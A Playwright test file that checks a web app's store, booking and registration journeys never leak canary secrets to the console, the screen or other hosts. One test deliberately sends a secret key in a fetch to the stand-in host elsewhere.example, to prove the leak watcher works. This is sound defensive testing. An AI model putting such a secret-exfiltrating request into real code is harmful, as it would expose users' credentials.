import { test as unwatched } from '@playwright/test';
import { CANARY_MARK } from '../site/canary';
import { expect, setHostile, signIn, siteUrl, test } from './fixtures';
import { canaries, watchSecrets } from './secret-watch';
import { expectAlive, startSignedIn } from './support';

// Every journey runs against a site whose secrets are canaries and is watched (fixtures.ts). These
// journeys go where secrets travel (store keys in the query, the booking key in a header, the
// administrator account of registration) and make those requests fail, so that errors are logged and
// shown, and then check the watch found nothing.

// This one plants leaks on purpose, so it runs without the journeys' own watch.
unwatched(
  'the watch itself finds a canary in the console, on screen and in a request to another host',
  async ({ page, context }) => {
    const watch = watchSecrets(context);
    const [key] = canaries().slice(1);
    await page.route('https://elsewhere.example/**', (r) => r.fulfill({ body: 'ok' }));
    await page.goto('/contact-us');
    await page.evaluate(
      async ({ key, mark }) => {
        console.log('leak', new Error(`with ${mark}`));
        document.body.append(Object.assign(document.createElement('p'), { textContent: key }));
        await fetch(`https://elsewhere.example/?k=${encodeURIComponent(key)}`, { mode: 'no-cors' });
      },
      { key, mark: CANARY_MARK },
    );
    const found = await watch.findings();
    expect(found.map((f) => f.where.split(' ')[0]).sort()).toEqual(['console', 'request', 'screen']);
  },
);

test('with the store, the booking plugin and registration failing, no secret leaks anywhere', async ({
  page,
  demo,
}) => {
  const settings = await (await page.request.get(`${siteUrl}/settings.json`)).json();
  expect(settings.consumerKey).toContain(CANARY_MARK);
  for (const prefix of ['/wp-json/wc/', '/wp-admin/admin-ajax.php', '/wp-json/wp/v2/users'])
    await setHostile(page, prefix, 'html502');

  // Registration signs in as the administrator first: that fails, is logged and is shown.
  await page.goto('/register');
  const screen = page.locator('.app-screen--top');
  const tag = `canary${Date.now()}`;
  await screen.getByLabel('用戶名稱').fill(tag);
  await screen.getByLabel('顯示名稱').fill(tag);
  await screen.getByLabel('電郵地址').fill(`${tag}@example.com`);
  await screen.getByLabel('用戶密碼').fill('Pw-canary-1');
  await screen.getByRole('button', { name: '註冊' }).click();
  await expect(screen.getByText('只有通過認證的管理員才能創建用戶。')).toBeVisible();

  await signIn(page, demo);
  await expectAlive(page, '主頁');
  await page.goto('/product/501');
  await expect(page.locator('.q-loading')).toHaveCount(0);
  await page.goto('/amelia');
  await expect(page.locator('.q-loading')).toHaveCount(0, { timeout: 15_000 });
  await page.goto('/booking-history');
  await expect(page.locator('.q-loading')).toHaveCount(0, { timeout: 15_000 });
  await setHostile(page, '', null);
});

test('a signed-in journey over working requests leaks nothing either', async ({ page, demo }) => {
  await startSignedIn(page, demo);
  for (const path of ['/home', '/product/501', '/amelia', '/booking-history', '/posts', '/me']) {
    await page.goto(path);
    await expect(page.locator('.q-loading')).toHaveCount(0, { timeout: 15_000 });
  }
});
